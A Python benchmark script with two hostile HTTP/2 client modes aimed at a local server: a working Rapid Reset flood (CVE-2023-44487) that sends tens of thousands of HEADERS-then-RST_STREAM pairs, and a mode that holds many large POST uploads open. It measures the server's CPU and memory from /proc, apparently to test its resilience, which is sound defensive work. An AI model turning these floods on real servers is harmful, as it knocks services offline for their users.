#!/usr/bin/python3
"""Hostile HTTP/2 clients for bench/hostile.sh (h2c, prior knowledge, one connection each).

  reset:  HEADERS (a GET) then RST_STREAM(CANCEL) at once, for up to N streams, pipelined without waiting for
          the server (CVE-2023-44487); then a PING, whose ACK says the server went through all of them.
  bodies: N POST streams that each get SIZE octets of DATA as far as the server's windows allow, never
          END_STREAM; then the connection is held for HOLD seconds without sending more.

The server's process (--pid) is watched from /proc: CPU time (user + system, all threads) and RSS. Prints one line
of key=value pairs for the script to tabulate, ended= last (its value has spaces). Frames are written raw from a non-blocking socket, so the client
never waits on the server: a server that stops reading only stops the client from writing.
"""
import argparse
import errno
import os
import select
import socket
import struct
import sys
import time

from hpack import Encoder
from hyperframe.frame import GoAwayFrame, PingFrame, SettingsFrame, WindowUpdateFrame

PREFACE = b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n"
DATA, HEADERS, RST_STREAM, SETTINGS, PING, GOAWAY, WINDOW_UPDATE = 0, 1, 3, 4, 6, 7, 8
END_STREAM, END_HEADERS, ACK = 0x1, 0x4, 0x1
CANCEL = 0x8
ERRORS = {0: "NO_ERROR", 1: "PROTOCOL_ERROR", 2: "INTERNAL_ERROR", 3: "FLOW_CONTROL_ERROR", 4: "SETTINGS_TIMEOUT",
          5: "STREAM_CLOSED", 6: "FRAME_SIZE_ERROR", 7: "REFUSED_STREAM", 8: "CANCEL", 9: "COMPRESSION_ERROR",
          10: "CONNECT_ERROR", 11: "ENHANCE_YOUR_CALM", 12: "INADEQUATE_SECURITY", 13: "HTTP_1_1_REQUIRED"}
HZ = os.sysconf("SC_CLK_TCK")


def frame_head(length, ftype, flags, sid):
    return struct.pack(">BHBBI", length >> 16, length & 0xFFFF, ftype, flags, sid)


class Watched:
    """The server's process as /proc shows it."""

    def __init__(self, pid):
        self.pid = pid
        self.cpu0 = self.cpu()
        self.rss0 = self.rss()
        self.peak = self.rss0
        self.last = 0.0

    def cpu(self):
        with open(f"/proc/{self.pid}/stat") as f:
            fields = f.read().rsplit(")", 1)[1].split()
        return (int(fields[11]) + int(fields[12])) / HZ

    def rss(self):
        try:
            with open(f"/proc/{self.pid}/status") as f:
                for line in f:
                    if line.startswith("VmRSS:"):
                        return int(line.split()[1])
        except OSError:
            pass
        return 0

    def sample(self):  # at most every 20 ms: the peak is sampled, not exact
        now = time.monotonic()
        if now - self.last >= 0.02:
            self.last = now
            self.peak = max(self.peak, self.rss())


class Conn:
    """One HTTP/2 connection: bytes out as the socket takes them, frames in as they come."""

    def __init__(self, port, watched):
        self.sock = socket.create_connection(("127.0.0.1", port))
        self.sock.setsockopt(socket.IPPROTO_TCP, socket.TCP_NODELAY, 1)
        self.sock.setblocking(False)
        self.watched = watched
        self.t0 = time.monotonic()
        self.out = bytearray()
        self.inbuf = bytearray()
        self.closed = None  # (ms, how)
        self.goaway = None  # (ms, last stream id, error code name)
        self.responses = 0  # HEADERS frames from the server
        self.resets = set()  # streams the server reset
        self.max_sid = 0  # the highest stream the server sent a frame on
        self.got_settings = False
        self.peer_window = 65535  # the server's initial stream window (SETTINGS_INITIAL_WINDOW_SIZE)
        self.max_frame = 16384
        self.conn_window = 65535
        self.stream_window = {}
        self.ping_acked = False
        self.bytes_in = 0

    def ms(self):
        return round((time.monotonic() - self.t0) * 1000)

    def pump(self, timeout):
        """Writes what the socket takes and reads what came, waiting at most timeout seconds for either."""
        if self.closed:
            return
        want = select.POLLIN | (select.POLLOUT if self.out else 0)
        poller = select.poll()
        poller.register(self.sock, want)
        ready = poller.poll(timeout * 1000)
        self.watched.sample()
        if not ready:
            return
        ev = ready[0][1]
        if ev & (select.POLLIN | select.POLLHUP | select.POLLERR):
            self._read()
        if self.out and not self.closed and ev & select.POLLOUT:
            try:
                n = self.sock.send(self.out)
                del self.out[:n]
            except BlockingIOError:
                pass
            except OSError as e:
                self._close(errno.errorcode.get(e.errno, str(e.errno)))

    def _close(self, how):
        if not self.closed:
            self.closed = (self.ms(), how)

    def _read(self):
        try:
            while True:
                chunk = self.sock.recv(1 << 20)
                if not chunk:
                    self._close("EOF")
                    break
                self.bytes_in += len(chunk)
                self.inbuf += chunk
                if len(chunk) < (1 << 20):
                    break
        except BlockingIOError:
            pass
        except OSError as e:
            self._close(errno.errorcode.get(e.errno, str(e.errno)))
        self._frames()

    def _frames(self):
        buf, pos, end = self.inbuf, 0, len(self.inbuf)
        data_in = 0
        while end - pos >= 9:
            hi, lo, ftype, flags, sid = struct.unpack_from(">BHBBI", buf, pos)
            length = (hi << 16) | lo
            if end - pos < 9 + length:
                break
            payload = bytes(buf[pos + 9:pos + 9 + length]) if ftype != DATA else b""
            sid &= 0x7FFFFFFF
            pos += 9 + length
            self.max_sid = max(self.max_sid, sid)
            if ftype == DATA:
                data_in += length
            elif ftype == HEADERS:
                self.responses += 1
            elif ftype == RST_STREAM:
                self.resets.add(sid)
            elif ftype == SETTINGS and not flags & ACK:
                self.got_settings = True
                for i in range(0, len(payload) - 5, 6):
                    key, value = struct.unpack_from(">HI", payload, i)
                    if key == SettingsFrame.INITIAL_WINDOW_SIZE:
                        delta = value - self.peer_window
                        self.peer_window = value
                        for s in self.stream_window:
                            self.stream_window[s] += delta
                    elif key == SettingsFrame.MAX_FRAME_SIZE:
                        self.max_frame = value
                self.out += SettingsFrame(flags=["ACK"]).serialize()
            elif ftype == PING:
                if flags & ACK:
                    self.ping_acked = True
                else:
                    self.out += PingFrame(flags=["ACK"], opaque_data=payload).serialize()
            elif ftype == GOAWAY:
                g = GoAwayFrame(0)
                g.parse_body(memoryview(payload))
                if not self.goaway:
                    self.goaway = (self.ms(), g.last_stream_id, ERRORS.get(g.error_code, str(g.error_code)))
            elif ftype == WINDOW_UPDATE:
                inc = struct.unpack(">I", payload)[0] & 0x7FFFFFFF
                if sid == 0:
                    self.conn_window += inc
                elif sid in self.stream_window:
                    self.stream_window[sid] += inc
        del buf[:pos]
        if data_in:  # a reader that keeps up: the server never waits on our window to send
            self.out += WindowUpdateFrame(0, window_increment=data_in).serialize()

    def close(self):
        try:
            self.sock.close()
        except OSError:
            pass


def start(port, watched):
    c = Conn(port, watched)
    # Our receive window made large at once, so no server waits on it; push off.
    c.out += PREFACE + SettingsFrame(0, settings={SettingsFrame.ENABLE_PUSH: 0,
                                                   SettingsFrame.INITIAL_WINDOW_SIZE: (1 << 31) - 1}).serialize()
    c.out += WindowUpdateFrame(0, window_increment=(1 << 31) - 1 - 65535).serialize()
    return c


def ended(c, streams_sent):
    """How the server ended the flood: (streams it took or 'never' or 'unknown', ms or '-', what it did)."""
    if c.goaway:
        ms, last, code = c.goaway
        n = (last + 1) // 2
        what = f"GOAWAY {code} after {n} streams at {ms} ms"
        return n, ms, what + (f", closed {c.closed[0]} ms" if c.closed else ", left open")
    if c.closed:
        # Without a GOAWAY only the time is known: the streams it answered or reset are a lower bound.
        ms, how = c.closed
        return "unknown", ms, f"closed ({how}) without GOAWAY at {ms} ms, frames up to stream {c.max_sid}"
    if c.ping_acked and streams_sent:
        return "never", "-", "never"
    return "unknown", "-", "no answer to our PING in time"


def rapid_reset(args, w):
    c = start(args.port, w)
    enc = Encoder()
    block = lambda: enc.encode([(":method", "GET"), (":scheme", "http"), (":authority", f"127.0.0.1:{args.port}"),
                                (":path", args.path), ("user-agent", "hostile-reset")])
    first = block()
    again = block()  # every header now indexed: the same octets for every later stream
    rst = struct.pack(">I", CANCEL)
    sent = 0
    deadline = time.monotonic() + args.limit
    pinged = False
    while not c.closed and time.monotonic() < deadline:
        # Refill in small batches, so the frames we must answer (SETTINGS ACK, PING ACK) are not queued behind all.
        while sent < args.streams and len(c.out) < 32768:
            sid = 2 * sent + 1
            hb = first if sent == 0 else again
            c.out += frame_head(len(hb), HEADERS, END_STREAM | END_HEADERS, sid) + hb
            c.out += frame_head(4, RST_STREAM, 0, sid) + rst
            sent += 1
        if sent == args.streams and not pinged:
            c.out += PingFrame(0, opaque_data=b"hostile!").serialize()
            pinged = True
        # Done when the server has read up to our PING, or two seconds after its GOAWAY (it should close by then).
        if c.ping_acked or (c.goaway and c.ms() - c.goaway[0] > 2000):
            break
        c.pump(0.05)
    while c.goaway and not c.closed and c.ms() - c.goaway[0] < 2000:
        c.pump(0.05)
    elapsed = c.ms()
    cpu = w.cpu() - w.cpu0
    rss = w.rss()
    c.close()
    n, ms, what = ended(c, sent)
    print(f"written={sent} responses={c.responses} run_ms={elapsed} cpu_s={cpu:.2f} rss_peak_kib={w.peak - w.rss0} "
          f"rss_after_kib={rss - w.rss0} end_streams={n} end_ms={ms} ended={what}")


def bodies(args, w):
    c = start(args.port, w)
    t = time.monotonic() + 2
    while not c.got_settings and not c.closed and time.monotonic() < t:
        c.pump(0.05)
    enc = Encoder()
    boundary = "hostileboundary"
    heads = [(":method", "POST"), (":scheme", "http"), (":authority", f"127.0.0.1:{args.port}"),
             (":path", args.path), ("content-type", f"multipart/form-data; boundary={boundary}")]
    # A body that starts as a real upload would, so a server that parses it keeps reading.
    lead = (f"--{boundary}\r\nContent-Disposition: form-data; name=\"file\"; filename=\"held.bin\"\r\n"
            f"Content-Type: application/octet-stream\r\n\r\n").encode()
    left = {}
    for i in range(args.streams):
        sid = 2 * i + 1
        hb = enc.encode(heads)
        c.out += frame_head(len(hb), HEADERS, END_HEADERS, sid) + hb
        c.stream_window[sid] = c.peer_window
        left[sid] = args.size
    filler = bytes(1 << 14)
    accepted = 0
    deadline = time.monotonic() + args.limit
    last_progress = time.monotonic()
    while not c.closed and time.monotonic() < deadline:
        if len(c.out) < 262144:
            for sid in list(left):
                if sid in c.resets:
                    del left[sid]
                    continue
                n = min(c.max_frame, len(filler), c.stream_window[sid], c.conn_window, left[sid])
                if n <= 0:
                    continue
                body = (lead + filler)[:n] if left[sid] == args.size else filler[:n]
                c.out += frame_head(n, DATA, 0, sid) + body
                c.stream_window[sid] -= n
                c.conn_window -= n
                left[sid] -= n
                accepted += n
                last_progress = time.monotonic()
                if not left[sid]:
                    del left[sid]
        if not left and not c.out:
            break
        if time.monotonic() - last_progress > args.stall:
            break  # no window for a while: the server holds us off
        c.pump(0.02)
    sent_ms = c.ms()
    rss_sent = w.rss() - w.rss0
    hold = time.monotonic() + args.hold
    while not c.closed and time.monotonic() < hold:
        c.pump(0.05)
    while time.monotonic() < hold:  # closed early: still wait, so the RSS is taken at the same moment for all
        w.sample()
        time.sleep(0.05)
    rss_held = w.rss() - w.rss0
    cpu = w.cpu() - w.cpu0
    c.close()
    if c.goaway:
        ms, last, code = c.goaway
        end = f"GOAWAY {code} at {ms} ms" + (f", closed {c.closed[0]} ms" if c.closed else "")
    elif c.closed:
        end = f"closed ({c.closed[1]}) at {c.closed[0]} ms"
    else:
        end = "held open"
    print(f"accepted_mib={accepted / 1048576:.1f} of_mib={args.streams * args.size / 1048576:.0f} "
          f"answered={c.responses} reset={len(c.resets)} send_ms={sent_ms} cpu_s={cpu:.2f} "
          f"rss_sent_kib={rss_sent} rss_held_kib={rss_held} rss_peak_kib={w.peak - w.rss0} ended={end}")


def main():
    p = argparse.ArgumentParser(description=__doc__, formatter_class=argparse.RawDescriptionHelpFormatter)
    p.add_argument("mode", choices=["reset", "bodies"])
    p.add_argument("--port", type=int, required=True)
    p.add_argument("--pid", type=int, required=True, help="the server's process, watched in /proc")
    p.add_argument("--path", default="/index.html")
    p.add_argument("--streams", type=int, help="reset: 50000 (default), bodies: 50")
    p.add_argument("--size", type=int, default=8 << 20, help="bodies: octets offered per stream")
    p.add_argument("--hold", type=float, default=5.0, help="bodies: seconds held after sending")
    p.add_argument("--stall", type=float, default=2.0, help="bodies: seconds without new window that end sending")
    p.add_argument("--limit", type=float, default=30.0, help="seconds at most for the sending phase")
    args = p.parse_args()
    if args.streams is None:
        args.streams = 50000 if args.mode == "reset" else 50
    w = Watched(args.pid)
    (rapid_reset if args.mode == "reset" else bodies)(args, w)


if __name__ == "__main__":
    sys.exit(main())
